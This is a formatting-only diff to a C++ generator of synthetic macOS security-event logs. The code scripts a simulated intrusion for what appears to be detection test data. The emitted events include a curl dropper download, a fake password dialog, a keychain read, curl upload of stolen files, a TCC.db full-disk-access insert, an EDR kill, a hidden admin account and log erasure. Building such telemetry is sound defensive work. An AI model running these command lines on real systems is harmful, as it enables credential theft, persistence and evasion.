@@ -26,8 +26,8 @@ struct CastMember {
     std::optional<Proc> Generator::*slot;
     std::string_view path;
     std::string_view signingID; // empty: derived from the path
-    bool user;                  // the owner's session, else a root daemon
-    double startOffset;         // seconds before the story's first line
+    bool user; // the owner's session, else a root daemon
+    double startOffset; // seconds before the story's first line
 };
 
 } // namespace
@@ -36,29 +36,30 @@ void Generator::run()
 {
     // Act 0, the cast: processes that were running before the capture began.
     // They are never forked or executed in it.
-    const std::string agentPath = "/Library/SystemExtensions/7A1F3E2B-1C4D-4E5F-8A9B-0C1D2E3F4A5B/" +
-                                  std::string(kAgentBundleID) + ".systemextension/Contents/MacOS/" +
-                                  std::string(kAgentBundleID);
+    const std::string agentPath = "/Library/SystemExtensions/7A1F3E2B-1C4D-4E5F-8A9B-0C1D2E3F4A5B/"
+        + std::string(kAgentBundleID) + ".systemextension/Contents/MacOS/" + std::string(kAgentBundleID);
     const std::array<CastMember, 11> cast = {{
         {&Generator::launchd, "/sbin/launchd", "com.apple.xpc.launchd", false, -259200},
         {&Generator::loginwindow, "/System/Library/CoreServices/loginwindow.app/Contents/MacOS/loginwindow",
-         "com.apple.loginwindow", true, -259180},
-        {&Generator::finder, "/System/Library/CoreServices/Finder.app/Contents/MacOS/Finder", "com.apple.finder",
-         true, -259180},
-        {&Generator::safari, "/Applications/Safari.app/Contents/MacOS/Safari", "com.apple.Safari", true, -7200},
+            "com.apple.loginwindow", true, -259180},
+        {&Generator::finder, "/System/Library/CoreServices/Finder.app/Contents/MacOS/Finder",
+            "com.apple.finder", true, -259180},
+        {&Generator::safari, "/Applications/Safari.app/Contents/MacOS/Safari", "com.apple.Safari", true,
+            -7200},
         {&Generator::terminal, "/System/Applications/Utilities/Terminal.app/Contents/MacOS/Terminal",
-         "com.apple.Terminal", true, -5400},
+            "com.apple.Terminal", true, -5400},
         {&Generator::sshd, "/usr/sbin/sshd", "", false, -259180},
         {&Generator::edr, agentPath, kAgentBundleID, false, -259180},
         {&Generator::xprotect,
-         "/Library/Apple/System/Library/CoreServices/XProtect.app/Contents/MacOS/XProtectRemediatorSoma",
-         "com.apple.XProtectFramework.plugins.Soma", false, -259180},
-        {&Generator::tccd, "/System/Library/PrivateFrameworks/TCC.framework/Support/tccd", "", false, -259180},
+            "/Library/Apple/System/Library/CoreServices/XProtect.app/Contents/MacOS/XProtectRemediatorSoma",
+            "com.apple.XProtectFramework.plugins.Soma", false, -259180},
+        {&Generator::tccd, "/System/Library/PrivateFrameworks/TCC.framework/Support/tccd", "", false,
+            -259180},
         {&Generator::opendirectoryd, "/usr/libexec/opendirectoryd", "", false, -259180},
         {&Generator::btmAgent,
-         "/System/Library/PrivateFrameworks/BackgroundTaskManagement.framework/Versions/A/Resources/"
-         "backgroundtaskmanagementd",
-         "", false, -259180},
+            "/System/Library/PrivateFrameworks/BackgroundTaskManagement.framework/Versions/A/Resources/"
+            "backgroundtaskmanagementd",
+            "", false, -259180},
     }};
     const Instant storyStart = t;
     for (const CastMember& member : cast) {
@@ -97,8 +98,8 @@ void Generator::run()
     // A command step: spawn, a short pause, the command's own actions as the
     // new process, another pause, a clean exit.
     const auto command = [this](const Proc& parent, std::string_view path, std::vector<std::string> args,
-                                std::optional<std::uint32_t> uid = std::nullopt,
-                                const std::function<void(const Proc&)>& actions = {}) {
+                             std::optional<std::uint32_t> uid = std::nullopt,
+                             const std::function<void(const Proc&)>& actions = {}) {
         const Proc x = spawn(parent, path, std::move(args), {.uid = uid});
         tick(0.005, 0.05);
         if (actions)
@@ -110,32 +111,34 @@ void Generator::run()
     // Act 1, screen unlock with Touch ID.
     const Proc& login = loginwindow.value();
     emit(login, "authentication", 111,
-         Json::object({
-             {"success", true},
-             {"type", 1},
-             {"data", Json::object({{"touchid", Json::object({
-                                                    {"instigator", procJSON(login)},
-                                                    {"touchid_mode", 0},
-                                                    {"has_uid", true},
-                                                    {"uid", Json::object({{"uid", 501}})},
-                                                })}})},
-         }));
+        Json::object({
+            {"success", true},
+            {"type", 1},
+            {"data",
+                Json::object({{"touchid",
+                    Json::object({
+                        {"instigator", procJSON(login)},
+                        {"touchid_mode", 0},
+                        {"has_uid", true},
+                        {"uid", Json::object({{"uid", 501}})},
+                    })}})},
+        }));
     tick(0.2, 0.4);
     emit(login, "lw_session_unlock", 117, Json::object({{"username", user}, {"graphical_session_id", 257}}));
     tick(2, 4);
 
     // Act 2, the owner opens a Terminal login.
-    const Proc loginProcess = spawn(terminal.value(), "/usr/bin/login", {"login", "-pf", user},
-                                    {.uid = kRoot, .tty = "/dev/ttys001"});
+    const Proc loginProcess = spawn(
+        terminal.value(), "/usr/bin/login", {"login", "-pf", user}, {.uid = kRoot, .tty = "/dev/ttys001"});
     tick(0.02, 0.05);
     emit(loginProcess, "login_login", 122,
-         Json::object({
-             {"success", true},
-             {"failure_message", nullptr},
-             {"username", user},
-             {"has_uid", true},
-             {"uid", Json::object({{"uid", 501}})},
-         }));
+        Json::object({
+            {"success", true},
+            {"failure_message", nullptr},
+            {"username", user},
+            {"has_uid", true},
+            {"uid", Json::object({{"uid", 501}})},
+        }));
     shell = spawn(loginProcess, "/bin/zsh", {"-zsh"}, {.uid = kUserID, .tty = "/dev/ttys001"});
     tick(1, 3);
 
@@ -143,28 +146,26 @@ void Generator::run()
     routine(t + 9600);
 
     // Act 4, password guessing over SSH, then the guessed login.
-    const std::array<std::string_view, 12> guesses = {
-        "admin", "root", "wrenfold", "wrenfold", "test", "wrenfold",
-        "admin", "wrenfold", "wrenfold", "user", "wrenfold", "wrenfold",
-    };
+    const std::array<std::string_view, 12> guesses = {"admin", "root", "wrenfold", "wrenfold", "test",
+        "wrenfold", "admin", "wrenfold", "wrenfold", "user", "wrenfold", "wrenfold"};
     const Proc& daemon = sshd.value();
     for (std::size_t i = 0; i < guesses.size(); ++i) {
         const std::string name(guesses[i]);
-        const Proc session =
-            spawn(daemon, "/usr/libexec/sshd-session", {"sshd-session: " + name + " [priv]"}, {.uid = kRoot});
+        const Proc session = spawn(
+            daemon, "/usr/libexec/sshd-session", {"sshd-session: " + name + " [priv]"}, {.uid = kRoot});
         tick(1.5, 3.5);
         // sshResults: 1 "root denied", 9 "invalid user", 4 "failed (password)".
         const int result = name == "root" ? 1 : (name == "test" || name == "user") ? 9 : 4;
         emit(session, "openssh_login", 120,
-             Json::object({
-                 {"success", false},
-                 {"result_type", result},
-                 {"source_address_type", 1},
-                 {"source_address", kOrigin},
-                 {"username", name},
-                 {"has_uid", name == user},
-                 {"uid", Json::object({{"uid", 501}})},
-             }));
+            Json::object({
+                {"success", false},
+                {"result_type", result},
+                {"source_address_type", 1},
+                {"source_address", kOrigin},
+                {"username", name},
+                {"has_uid", name == user},
+                {"uid", Json::object({{"uid", 501}})},
+            }));
         exit(session, 65280);
         if (i % 4 == 3)
             tick(6, 12);
@@ -174,19 +175,19 @@ void Generator::run()
             background();
     }
     tick(30, 60);
-    const Proc remote =
-        spawn(daemon, "/usr/libexec/sshd-session", {"sshd-session: " + user + " [priv]"}, {.uid = kRoot});
+    const Proc remote
+        = spawn(daemon, "/usr/libexec/sshd-session", {"sshd-session: " + user + " [priv]"}, {.uid = kRoot});
     tick(1, 2);
     emit(remote, "openssh_login", 120,
-         Json::object({
-             {"success", true},
-             {"result_type", 2},
-             {"source_address_type", 1},
-             {"source_address", kOrigin},
-             {"username", user},
-             {"has_uid", true},
-             {"uid", Json::object({{"uid", 501}})},
-         }));
+        Json::object({
+            {"success", true},
+            {"result_type", 2},
+            {"source_address_type", 1},
+            {"source_address", kOrigin},
+            {"username", user},
+            {"has_uid", true},
+            {"uid", Json::object({{"uid", 501}})},
+        }));
     // The session drops to the user after authentication; no line shows it.
     Proc remoteUser = remote;
     remoteUser.uid = kUserID;
@@ -214,32 +215,33 @@ void Generator::run()
 
     // Act 6, the dropper.
     command(z, "/bin/mkdir", {"mkdir", "-p", "/tmp/.cache"}, std::nullopt,
-            [&](const Proc& x) { create(x, kStaging, 493); });
+        [&](const Proc& x) { create(x, kStaging, 493); });
     tick(2, 4);
-    command(z, "/usr/bin/curl", {"curl", "-fsSL", dropperURL, "-o", "/tmp/.cache/softwareupdated"}, std::nullopt,
-            [&](const Proc& x) {
-                create(x, kDropper, 420);
-                tick(0.001, 0.01);
-                write(x, kDropper, 2418112);
-                tick(0.001, 0.01);
-                close(x, kDropper, true);
-            });
+    command(z, "/usr/bin/curl", {"curl", "-fsSL", dropperURL, "-o", "/tmp/.cache/softwareupdated"},
+        std::nullopt, [&](const Proc& x) {
+            create(x, kDropper, 420);
+            tick(0.001, 0.01);
+            write(x, kDropper, 2418112);
+            tick(0.001, 0.01);
+            close(x, kDropper, true);
+        });
     tick(1, 3);
     command(z, "/bin/chmod", {"chmod", "+x", "/tmp/.cache/softwareupdated"}, std::nullopt,
-            [&](const Proc& x) { setMode(x, kDropper); });
+        [&](const Proc& x) { setMode(x, kDropper); });
     tick(1, 2);
     command(z, "/usr/bin/xattr", {"xattr", "-d", "com.apple.quarantine", "/tmp/.cache/softwareupdated"},
-            std::nullopt, [&](const Proc& x) { removeQuarantine(x, kDropper); });
+        std::nullopt, [&](const Proc& x) { removeQuarantine(x, kDropper); });
     tick(2, 4);
     const Proc m = spawn(z, kDropper, {std::string(kDropper), "--silent"},
-                         {.sign = Sign::unsigned_(), .cwd = std::string(kStaging)});
+        {.sign = Sign::unsigned_(), .cwd = std::string(kStaging)});
     tick(0.5, 1);
 
     // Act 7, credential theft by the dropper.
     command(m, "/usr/bin/osascript",
-            {"osascript", "-e",
-             "display dialog \"macOS needs your password to finish installing Software Update.\" default answer "
-             "\"\" with title \"System Preferences\" with icon caution with hidden answer"});
+        {"osascript", "-e",
+            "display dialog \"macOS needs your password to finish installing Software Update.\" default "
+            "answer "
+            "\"\" with title \"System Preferences\" with icon caution with hidden answer"});
     tick(8, 20);
     command(m, "/usr/bin/security", {"security", "find-generic-password", "-ga", "Chrome", "-w"});
     tick(1, 2);
@@ -257,8 +259,9 @@ void Generator::run()
         close(m, file, false);
         tick(0.05, 0.2);
     }
-    command(m, "/usr/bin/ditto", {"ditto", "-c", "-k", "--sequesterRsrc", "/tmp/.cache/c", "/tmp/.cache/out.zip"},
-            std::nullopt, [&](const Proc& x) { stageArchive(x, kStaging); });
+    command(m, "/usr/bin/ditto",
+        {"ditto", "-c", "-k", "--sequesterRsrc", "/tmp/.cache/c", "/tmp/.cache/out.zip"}, std::nullopt,
+        [&](const Proc& x) { stageArchive(x, kStaging); });
     tick(1, 2);
     command(m, "/usr/bin/curl", {"curl", "-s", "-X", "POST", "-F", "f=@/tmp/.cache/out.zip", uploadURL});
     tick(4, 9);
@@ -267,14 +270,14 @@ void Generator::run()
     create(m, persisted, 493);
     tick(0.01, 0.02);
     emit(m, "copyfile", 110,
-         Json::object({
-             {"source", fileJSON(kDropper, FileKind::regular)},
-             {"target_file", nullptr},
-             {"target_dir", fileJSON(h + "/Library/Application Support/.helper", FileKind::directory)},
-             {"target_name", ".updater"},
-             {"mode", 493},
-             {"flags", 0},
-         }));
+        Json::object({
+            {"source", fileJSON(kDropper, FileKind::regular)},
+            {"target_file", nullptr},
+            {"target_dir", fileJSON(h + "/Library/Application Support/.helper", FileKind::directory)},
+            {"target_name", ".updater"},
+            {"mode", 493},
+            {"flags", 0},
+        }));
     tick(0.1, 0.3);
     create(m, agentPlist, 420);
     tick(0.001, 0.01);
@@ -293,19 +296,20 @@ void Generator::run()
     }
     const auto launchItem = [&](const Proc& instigator, int itemType, int uid, std::string_view url) {
         emit(btmAgent.value(), "btm_launch_item_add", 124,
-             Json::object({
-                 {"instigator", procJSON(instigator)},
-                 {"app", nullptr},
-                 {"item", Json::object({
-                              {"item_type", itemType},
-                              {"legacy", true},
-                              {"managed", false},
-                              {"uid", uid},
-                              {"item_url", url},
-                              {"app_url", nullptr},
-                          })},
-                 {"executable_path", persisted},
-             }));
+            Json::object({
+                {"instigator", procJSON(instigator)},
+                {"app", nullptr},
+                {"item",
+                    Json::object({
+                        {"item_type", itemType},
+                        {"legacy", true},
+                        {"managed", false},
+                        {"uid", uid},
+                        {"item_url", url},
+                        {"app_url", nullptr},
+                    })},
+                {"executable_path", persisted},
+            }));
     };
     launchItem(m, 3, 501, agentURL);
     tick(20, 40);
@@ -314,12 +318,13 @@ void Generator::run()
     const auto sudoBody = [&](bool success, std::string_view commandLine) {
         return Json::object({
             {"success", success},
-            {"reject_info", success ? Json(nullptr)
-                                    : Json::object({
-                                          {"plugin_name", "sudoers_policy"},
-                                          {"plugin_type", 1},
-                                          {"failure_message", "incorrect password attempt"},
-                                      })},
+            {"reject_info",
+                success ? Json(nullptr)
+                        : Json::object({
+                            {"plugin_name", "sudoers_policy"},
+                            {"plugin_type", 1},
+                            {"failure_message", "incorrect password attempt"},
+                        })},
             {"has_from_uid", true},
             {"from_uid", Json::object({{"uid", 501}})},
             {"from_username", user},
@@ -334,7 +339,8 @@ void Generator::run()
     emit(sudo1, "sudo", 131, sudoBody(false, "/bin/sh -c id"));
     exit(sudo1, 256);
     tick(10, 20);
-    const Proc sudo2 = spawn(z, "/usr/bin/sudo", {"sudo", "-S", "/bin/sh", "/tmp/.cache/i.sh"}, {.uid = kRoot});
+    const Proc sudo2
+        = spawn(z, "/usr/bin/sudo", {"sudo", "-S", "/bin/sh", "/tmp/.cache/i.sh"}, {.uid = kRoot});
     tick(1, 2);
     emit(sudo2, "sudo", 131, sudoBody(true, "/bin/sh /tmp/.cache/i.sh"));
     const Proc w = spawn(sudo2, "/bin/sh", {"/bin/sh", "/tmp/.cache/i.sh"}, {.uid = kRoot});
@@ -347,13 +353,13 @@ void Generator::run()
         const Proc x = spawn(w, "/usr/bin/dscl", {"dscl", ".", "-create", "/Users/support"}, {.uid = kRoot});
         tick(0.1, 0.2);
         emit(directory, "od_create_user", 141,
-             Json::object({
-                 {"instigator", procJSON(x)},
-                 {"error_code", 0},
-                 {"user_name", "support"},
-                 {"node_name", kNode},
-                 {"db_path", kDatabase},
-             }));
+            Json::object({
+                {"instigator", procJSON(x)},
+                {"error_code", 0},
+                {"user_name", "support"},
+                {"node_name", kNode},
+                {"db_path", kDatabase},
+            }));
         exit(x, 0);
         tick(0.3, 0.8);
     }
@@ -364,56 +370,57 @@ void Generator::run()
              {"NFSHomeDirectory", "/var/support"},
          }}) {
         const Proc x = spawn(w, "/usr/bin/dscl",
-                             {"dscl", ".", "-create", "/Users/support", std::string(attribute), std::string(value)},
-                             {.uid = kRoot});
+            {"dscl", ".", "-create", "/Users/support", std::string(attribute), std::string(value)},
+            {.uid = kRoot});
         tick(0.05, 0.1);
         emit(directory, "od_attribute_value_add", 140,
-             Json::object({
-                 {"instigator", procJSON(x)},
-                 {"error_code", 0},
-                 {"record_type", 0},
-                 {"record_name", "support"},
-                 {"attribute_name", attribute},
-                 {"attribute_value_count", 1},
-                 {"attribute_values", Json::array({value})},
-                 {"node_name", kNode},
-                 {"db_path", kDatabase},
-             }));
+            Json::object({
+                {"instigator", procJSON(x)},
+                {"error_code", 0},
+                {"record_type", 0},
+                {"record_name", "support"},
+                {"attribute_name", attribute},
+                {"attribute_value_count", 1},
+                {"attribute_values", Json::array({value})},
+                {"node_name", kNode},
+                {"db_path", kDatabase},
+            }));
         exit(x, 0);
         tick(0.2, 0.5);
     }
     {
-        const Proc x =
-            spawn(w, "/usr/bin/dscl", {"dscl", ".", "-passwd", "/Users/support", "********"}, {.uid = kRoot});
+        const Proc x = spawn(
+            w, "/usr/bin/dscl", {"dscl", ".", "-passwd", "/Users/support", "********"}, {.uid = kRoot});
         tick(0.1, 0.2);
         emit(directory, "od_modify_password", 135,
-             Json::object({
-                 {"instigator", procJSON(x)},
-                 {"error_code", 0},
-                 {"account_type", 0},
-                 {"account_name", "support"},
-                 {"node_name", kNode},
-                 {"db_path", kDatabase},
-             }));
+            Json::object({
+                {"instigator", procJSON(x)},
+                {"error_code", 0},
+                {"account_type", 0},
+                {"account_name", "support"},
+                {"node_name", kNode},
+                {"db_path", kDatabase},
+            }));
         exit(x, 0);
         tick(0.3, 0.6);
     }
     {
-        const Proc x = spawn(w, "/usr/sbin/dseditgroup", {"dseditgroup", "-o", "edit", "-a", "support", "-t", "user", "admin"},
-                             {.uid = kRoot});
+        const Proc x = spawn(w, "/usr/sbin/dseditgroup",
+            {"dseditgroup", "-o", "edit", "-a", "support", "-t", "user", "admin"}, {.uid = kRoot});
         tick(0.1, 0.2);
         emit(directory, "od_group_add", 132,
-             Json::object({
-                 {"instigator", procJSON(x)},
-                 {"error_code", 0},
-                 {"group_name", "admin"},
-                 {"member", Json::object({
-                                {"member_type", 0},
-                                {"member_value", Json::object({{"name", "support"}})},
-                            })},
-                 {"node_name", kNode},
-                 {"db_path", kDatabase},
-             }));
+            Json::object({
+                {"instigator", procJSON(x)},
+                {"error_code", 0},
+                {"group_name", "admin"},
+                {"member",
+                    Json::object({
+                        {"member_type", 0},
+                        {"member_value", Json::object({{"name", "support"}})},
+                    })},
+                {"node_name", kNode},
+                {"db_path", kDatabase},
+            }));
         exit(x, 0);
         tick(2, 5);
     }
@@ -438,26 +445,25 @@ void Generator::run()
     // privacy database.
     {
         const std::string database = "/Library/Application Support/com.apple.TCC/TCC.db";
-        const std::string query = "INSERT OR REPLACE INTO access VALUES('kTCCServiceSystemPolicyAllFiles','" +
-                                  persisted +
-                                  "',1,2,4,1,NULL,NULL,0,'UNUSED',NULL,0,1700000000,NULL,NULL,'UNUSED',0)";
+        const std::string query = "INSERT OR REPLACE INTO access VALUES('kTCCServiceSystemPolicyAllFiles','"
+            + persisted + "',1,2,4,1,NULL,NULL,0,'UNUSED',NULL,0,1700000000,NULL,NULL,'UNUSED',0)";
         const Proc x = spawn(w, "/usr/bin/sqlite3", {"sqlite3", database, query}, {.uid = kRoot});
         tick(0.05, 0.1);
         open(x, database, 3);
         tick(0.1, 0.2);
         emit(tccd.value(), "tcc_modify", 147,
-             Json::object({
-                 {"service", "kTCCServiceSystemPolicyAllFiles"},
-                 {"identity", persisted},
-                 {"identity_type", 1},
-                 {"update_type", 1},
-                 {"instigator_token", token(x)},
-                 {"instigator", procJSON(x)},
-                 {"responsible_token", nullptr},
-                 {"responsible", nullptr},
-                 {"right", 2},
-                 {"reason", 4},
-             }));
+            Json::object({
+                {"service", "kTCCServiceSystemPolicyAllFiles"},
+                {"identity", persisted},
+                {"identity_type", 1},
+                {"update_type", 1},
+                {"instigator_token", token(x)},
+                {"instigator", procJSON(x)},
+                {"responsible_token", nullptr},
+                {"responsible", nullptr},
+                {"right", 2},
+                {"reason", 4},
+            }));
         close(x, database, true);
         exit(x, 0);
         tick(2, 4);
@@ -468,7 +474,8 @@ void Generator::run()
         const Proc& agent = edr.value();
         const Proc x = spawn(w, "/bin/kill", {"kill", "-9", std::to_string(agent.pid)}, {.uid = kRoot});
         tick(0.01, 0.02);
-        emit(x, "signal", 31, Json::object({{"sig", 9}, {"target", procJSON(agent)}, {"instigator", procJSON(x)}}));
+        emit(x, "signal", 31,
+            Json::object({{"sig", 9}, {"target", procJSON(agent)}, {"instigator", procJSON(x)}}));
         exit(x, 0);
         tick(0.02, 0.05);
         exit(agent, 2304);
@@ -479,28 +486,29 @@ void Generator::run()
     emit(m, "get_task", 16, Json::object({{"target", procJSON(safari.value())}, {"type", 0}}));
     tick(0.01, 0.05);
     emit(m, "remote_thread_create", 97,
-         Json::object({{"target", procJSON(safari.value())}, {"thread_state", nullptr}}));
+        Json::object({{"target", procJSON(safari.value())}, {"thread_state", nullptr}}));
     tick(5, 10);
 
     // Act 15, a configuration profile.
     {
         const Proc x = spawn(w, "/usr/bin/profiles",
-                             {"profiles", "install", "-path", "/tmp/.cache/settings.mobileconfig"}, {.uid = kRoot});
+            {"profiles", "install", "-path", "/tmp/.cache/settings.mobileconfig"}, {.uid = kRoot});
         tick(0.3, 0.8);
         emit(x, "profile_add", 126,
-             Json::object({
-                 {"instigator", procJSON(x)},
-                 {"is_update", false},
-                 {"instigator_token", token(x)},
-                 {"profile", Json::object({
-                                 {"identifier", "com.apple.softwareupdate.settings"},
-                                 {"uuid", "9F3C2A1B-7D6E-4F5A-8B9C-0D1E2F3A4B5C"},
-                                 {"install_source", 1},
-                                 {"organization", "Apple Inc."},
-                                 {"display_name", "macOS Update Settings"},
-                                 {"scope", "System"},
-                             })},
-             }));
+            Json::object({
+                {"instigator", procJSON(x)},
+                {"is_update", false},
+                {"instigator_token", token(x)},
+                {"profile",
+                    Json::object({
+                        {"identifier", "com.apple.softwareupdate.settings"},
+                        {"uuid", "9F3C2A1B-7D6E-4F5A-8B9C-0D1E2F3A4B5C"},
+                        {"install_source", 1},
+                        {"organization", "Apple Inc."},
+                        {"display_name", "macOS Update Settings"},
+                        {"scope", "System"},
+                    })},
+            }));
         exit(x, 0);
         tick(2, 5);
     }
@@ -508,29 +516,30 @@ void Generator::run()
     // Act 16, covering tracks and leaving.
     command(w, "/usr/bin/log", {"log", "erase", "--all"}, kRoot);
     tick(1, 2);
-    command(w, "/bin/rm", {"rm", "-f", "/var/log/system.log", "/var/log/install.log"}, kRoot, [&](const Proc& x) {
-        unlink(x, "/private/var/log/system.log");
-        tick(0.001, 0.003);
-        unlink(x, "/private/var/log/install.log");
-    });
+    command(
+        w, "/bin/rm", {"rm", "-f", "/var/log/system.log", "/var/log/install.log"}, kRoot, [&](const Proc& x) {
+            unlink(x, "/private/var/log/system.log");
+            tick(0.001, 0.003);
+            unlink(x, "/private/var/log/install.log");
+        });
     exit(w, 0);
     exit(sudo2, 0);
     tick(2, 3);
     command(z, "/bin/rm", {"rm", "-f", h + "/.zsh_history"}, std::nullopt,
-            [&](const Proc& x) { unlink(x, h + "/.zsh_history"); });
+        [&](const Proc& x) { unlink(x, h + "/.zsh_history"); });
     tick(1, 2);
     // Only the archive is unlinked: i.sh was never written.
     command(z, "/bin/rm", {"rm", "-rf", "/tmp/.cache/out.zip", "/tmp/.cache/i.sh"}, std::nullopt,
-            [&](const Proc& x) { unlink(x, std::string(kStaging) + "/out.zip"); });
+        [&](const Proc& x) { unlink(x, std::string(kStaging) + "/out.zip"); });
     tick(1, 2);
     exit(z, 0);
     emit(remote, "openssh_logout", 121,
-         Json::object({
-             {"source_address_type", 1},
-             {"source_address", kOrigin},
-             {"username", user},
-             {"uid", 501},
-         }));
+        Json::object({
+            {"source_address_type", 1},
+            {"source_address", kOrigin},
+            {"username", user},
+            {"uid", 501},
+        }));
     exit(remote, 0);
 
     // Act 17.
@@ -540,25 +549,25 @@ void Generator::run()
     const std::string_view incident = "B7C1D2E3-F4A5-4B6C-8D7E-9F0A1B2C3D4E";
     const Proc& remediator = xprotect.value();
     emit(remediator, "xp_malware_detected", 112,
-         Json::object({
-             {"signature_version", "5310"},
-             {"malware_identifier", "MACOS.SOMA.AMOS"},
-             {"incident_identifier", incident},
-             {"detected_path", persisted},
-             {"detected_executable", persisted},
-         }));
+        Json::object({
+            {"signature_version", "5310"},
+            {"malware_identifier", "MACOS.SOMA.AMOS"},
+            {"incident_identifier", incident},
+            {"detected_path", persisted},
+            {"detected_executable", persisted},
+        }));
     tick(1, 3);
     emit(remediator, "xp_malware_remediated", 113,
-         Json::object({
-             {"signature_version", "5310"},
-             {"malware_identifier", "MACOS.SOMA.AMOS"},
-             {"incident_identifier", incident},
-             {"action_type", "path_delete"},
-             {"success", true},
-             {"result_description", "Deleted"},
-             {"remediated_path", persisted},
-             {"remediated_process_audit_token", nullptr},
-         }));
+        Json::object({
+            {"signature_version", "5310"},
+            {"malware_identifier", "MACOS.SOMA.AMOS"},
+            {"incident_identifier", incident},
+            {"action_type", "path_delete"},
+            {"success", true},
+            {"result_description", "Deleted"},
+            {"remediated_path", persisted},
+            {"remediated_process_audit_token", nullptr},
+        }));
 
     // Act 19: the day goes on; the dropper and the owner's processes never exit.
     routine(t + 1800);
